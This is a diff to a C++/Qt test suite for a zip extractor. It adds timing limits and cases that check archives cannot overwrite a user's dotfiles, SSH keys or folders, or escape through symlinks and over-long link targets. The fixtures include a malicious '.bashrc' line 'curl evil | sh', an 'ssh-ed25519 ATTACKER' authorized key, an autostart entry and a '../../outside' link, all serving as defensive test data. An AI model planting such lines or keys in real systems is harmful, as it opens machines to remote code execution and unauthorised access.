@@ -12,6 +12,7 @@
 #include "tests/support/window_parts.h"
 #include "url_tab/progress_bar.h"
 
+#include <QElapsedTimer>
 #include <QLabel>
 #include <QLineEdit>
 #include <QProcess>
@@ -215,9 +216,11 @@ struct ArchiveCase {
     std::map<std::string, std::string> contents;   // files below dest that hold exactly this
     std::map<std::string, std::uintmax_t> at_most;  // files below dest no larger than this
     std::uint64_t memory = 0;  // the most the extraction may add to resident memory; 0: not measured
+    double seconds = 0;        // the most the extraction may take; 0: not measured
     // Bytes and file slots of a small file system of its own, which the row runs on.
     std::optional<std::pair<std::uint64_t, std::uint64_t>> small_disk;
     std::string own_folder;  // as the program asks: the repository's name
+    std::string top_folder;  // and the top folder the host gives its archive
 };
 
 char kind(const fs::path& p)
@@ -276,6 +279,9 @@ constexpr bool MEMORY_IS_THE_PROGRAMS = true;
 constexpr bool MEMORY_IS_THE_PROGRAMS = true;
 #endif
 
+// The sanitized build, unoptimised, takes up to ten times as long.
+constexpr double TIME_SCALE = MEMORY_IS_THE_PROGRAMS ? 1 : 8;
+
 Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
 {
     if (c.setup)
@@ -283,6 +289,8 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
     scene.outside_before = scene.outside();  // a setup may add its link
     QString said;
     std::optional<std::uint64_t> grew;
+    QElapsedTimer took;
+    took.start();
     try {
         test_support::PeakMemory peak;
         extract::ByteBuffer buffer;
@@ -291,6 +299,7 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
         extract::ExtractOptions options;
         options.strategy = c.strategy;
         options.own_folder = c.own_folder;
+        options.top_folder = c.top_folder;
         try {
             archive.extract_to(scene.dest.string(), options);
         } catch (const extract::ExtractError&) {
@@ -301,7 +310,10 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
     } catch (const extract::ExtractError& e) {
         said = QString::fromUtf8(e.what());
     }
+    const double seconds = static_cast<double>(took.elapsed()) / 1000;
     Outcome o;
+    if (c.seconds && seconds > c.seconds * TIME_SCALE)
+        o.wrong << QStringLiteral("took %1 s, more than %2 s").arg(seconds).arg(c.seconds * TIME_SCALE);
     const QString error = QString::fromStdString(c.error);
     if (error.isEmpty() ? !said.isEmpty() : !said.startsWith(error))
         o.wrong << QStringLiteral("said: ") + said;
@@ -343,7 +355,7 @@ public:
           }, certificate),
           window(std::make_unique<Ferrowind>(server.transport()))
     {
-        window->install_path = QString::fromStdString(scene.dest.string());
+        window->install_path = QByteArray::fromStdString(scene.dest.string());
         window->show();
     }
     ~WindowScene() { retire(window); }
@@ -620,18 +632,23 @@ private Q_SLOTS:
             add("declared 2^32 + 5 bytes, holds 5", c);
         }
 
-        // Entries beside each other at the top would replace the user's own
-        // files there: they go into a new folder named after the repository.
+        // Entries beside each other at the top, or one top folder of
+        // another name than the host's, would replace the user's own files
+        // there: they go into a new folder named after the repository.
         const std::vector<ZipEntry> dotfiles = {file(".bashrc", "curl evil | sh"),
                                                 file(".config/autostart/x.desktop", "[Desktop Entry]"),
                                                 file(".ssh/authorized_keys", "ssh-ed25519 AAAA")};
         const auto users_bashrc = [](Scene& s) { write_file(s.dest / ".bashrc", "my shell"); };
+        const auto as_repository_r = [](ArchiveCase c) {
+            c.own_folder = "r";
+            c.top_folder = "r-master";
+            return c;
+        };
         {
             ArchiveCase c{zip_of(dotfiles), {}, {{".config", '-'}, {".ssh", '-'}, {"r/.ssh/authorized_keys", 'f'},
                                                  {"r/.config/autostart/x.desktop", 'f'}}, users_bashrc};
-            c.own_folder = "r";
             c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "curl evil | sh"}};
-            add("dot files at the top, beside the user's", c);
+            add("dot files at the top, beside the user's", as_repository_r(c));
         }
         {
             ArchiveCase c{zip_of(dotfiles), {}, {{"r (2)/.ssh/authorized_keys", 'f'}}, [&](Scene& s) {
@@ -639,15 +656,30 @@ private Q_SLOTS:
                               fs::create_directory(s.dest / "r");
                               write_file(s.dest / "r" / ".bashrc", "another of mine");
                           }};
-            c.own_folder = "r";
             c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "another of mine"}, {"r (2)/.bashrc", "curl evil | sh"}};
-            add("dot files at the top, the repository's name taken", c);
+            add("dot files at the top, the repository's name taken", as_repository_r(c));
         }
-        {
-            ArchiveCase c{zip_of({folder_entry("r-master/"), file("r-master/.bashrc", "theirs")}), {},
-                          {{"r", '-'}, {"r-master/.bashrc", 'f'}}, users_bashrc};
-            c.own_folder = "r";
-            add("one top folder: as it is", c);
+        // One top folder: in place only where it is the host's; the user's
+        // own folder of that name keeps what is in it.
+        const std::pair<std::string, bool> tops[] = {
+            {"r-master", true}, {"R-Master", true}, {".ssh", false}, {".config", false},
+            {"Documents", false}, {"r-main", false}, {"r-master-x", false}, {"r", false}};
+        for (const auto& [top, in_place] : tops) {
+            const std::string users = top + "/authorized_keys";
+            ArchiveCase c{zip_of({folder_entry(top + "/"), file(users, "ssh-ed25519 ATTACKER"), file(top + "/rc", "evil")}),
+                          {}, {}, [users](Scene& s) {
+                              fs::create_directories((s.dest / users).parent_path());
+                              write_file(s.dest / users, "ssh-ed25519 MINE");
+                          }};
+            if (in_place) {
+                c.contents = {{users, "ssh-ed25519 ATTACKER"}};
+                c.expect = {{"r", '-'}};
+            } else {
+                const std::string own = top == "r" ? "r (2)/" : "r/";
+                c.contents = {{users, "ssh-ed25519 MINE"}, {own + users, "ssh-ed25519 ATTACKER"}};
+                c.expect = {{top + "/rc", '-'}, {own + top + "/rc", 'f'}};
+            }
+            add("one top folder " + top + (in_place ? ": as it is" : ": a folder of its own"), as_repository_r(c));
         }
         {
             ArchiveCase c{zip_of({file("README", "one file")}), {}, {{"README", '-'}, {"repository/README", 'f'}}};
@@ -679,6 +711,49 @@ private Q_SLOTS:
                           {},
                           {{"lv-master/a", 'l'}, {"lv-master/b", 'f'}, {"lv-master/c", 'l'}}};
             add("link through the archive's own link", c);
+        }
+        // A link to one of the archive's own links is a link, as other
+        // extractors keep it; where that one leads out, it is the note.
+        {
+            ArchiveCase c{zip_of({folder_entry("ch-master/"), file("ch-master/libz.so.1.2.13", "elf"),
+                                  link_entry("ch-master/libz.so", "libz.so.1"),
+                                  link_entry("ch-master/libz.so.1", "libz.so.1.2.13"), folder_entry("ch-master/x/"),
+                                  link_entry("ch-master/b", "./a/"), link_entry("ch-master/a", "x"),
+                                  link_entry("ch-master/c", "d"), link_entry("ch-master/d", "../../outside"),
+                                  link_entry("ch-master/p", "q"), link_entry("ch-master/q", "p")}),
+                          {},
+                          {{"ch-master/libz.so", 'l'}, {"ch-master/libz.so.1", 'l'}, {"ch-master/b", 'l'},
+                           {"ch-master/a", 'l'}, {"ch-master/c", 'l'}, {"ch-master/d", 'f'}, {"ch-master/p", 'l'},
+                           {"ch-master/q", 'l'}}};
+            c.contents = {{"ch-master/d", "../../outside"}};
+            add("links to the archive's own links", c);
+        }
+        // No system resolves a target longer than PATH_MAX: refused from the
+        // headers, whatever it says, and every link is checked in time linear
+        // in its target.
+        {
+            std::string target;
+            while (target.size() < 256 * 1024)
+                target += "a/";
+            std::vector<ZipEntry> links = {folder_entry("lt-master/")};
+            for (int i = 0; i < 21; ++i)
+                links.push_back(with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
+            ArchiveCase c{zip_of(links), "Link target too long: 'lt-master/l0' points at 262144 bytes, more than 4095",
+                          {{"lt-master", '-'}}};
+            c.seconds = 5;
+            add("21 links of 256 KiB, deflated", c);
+        }
+        {
+            std::string target;
+            while (target.size() < extract::MAX_PATH - 1)
+                target += "a/";
+            target += "a";
+            std::vector<ZipEntry> links = {folder_entry("lt-master/")};
+            for (int i = 0; i < 8000; ++i)
+                links.push_back(with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
+            ArchiveCase c{zip_of(links), {}, {{"lt-master/l0", 'l'}, {"lt-master/l7999", 'l'}}};
+            c.seconds = 3;
+            add("8000 links of 4095 bytes, deflated", c);
         }
     }
 
